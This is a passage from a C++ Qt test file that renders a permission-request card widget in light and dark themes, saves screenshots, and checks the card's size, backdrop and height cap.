            layout->setContentsMargins(12, 12, 12, 12);
            auto *card = new PermissionCard(c.request, true, c.disabled, QStringLiteral("/home/ana/app"), {}, &host);
            layout->addWidget(card);
            host.setAutoFillBackground(true);
            QPalette palette = host.palette();
            // A plain backdrop that matches the scheme, so a dark card is not pictured on a light
            // window.
            palette.setColor(QPalette::Window, m_look.isDark() ? QColor(0x1E, 0x1E, 0x1E) : QColor(0xFF, 0xFF, 0xFF));
            host.setPalette(palette);
            // Unfolded before the host is sized, so the height below counts the opened fields.
            if (c.unfold)
                button(card, "permission.details")->click();
            host.resize(520, host.sizeHint().height());
            host.show();
            QCoreApplication::processEvents();
            // The first size came from a hint that does not know the final width. Wrapped text
            // gets taller as it gets narrower, so the height is asked for again at 520.
            host.resize(520, host.layout()->heightForWidth(520));
            QCoreApplication::processEvents();
            const QPixmap pixmap = host.grab();
            const QString file = m_look.dir + u'/' + QLatin1String(c.name) + u'-' + appearance + ".png";
            QVERIFY2(pixmap.save(file), qPrintable(file));
            // The host is 520 wide with margins of 12 on both sides, which leaves the card 496;
            // under 400 it would not be filling its row.
            QVERIFY2(card->height() > 60 && card->width() > 400, c.name);
            const QImage image = pixmap.toImage();
            // The reference point is in the top margin, above the card, where the backdrop shows.
            QVERIFY2(hasContent(image, QPoint(image.width() / 2, 1)), c.name);
            // The plan has more lines than the others, so its box is held to the same 180 as the
            // input box.
            if (QLatin1String(c.name) == QLatin1String("plan"))
                QVERIFY(card->findChild<HeightCap *>("permission.planCap")->height() <= 180);
        }
    }
};

// The class with Q_OBJECT is declared in a .cpp, so its moc output has to be included after it;
// without that include its meta-object would be undefined when linking.
HALVERY_TEST(PermissionCardTest);
#include "tst_permissioncard.moc"
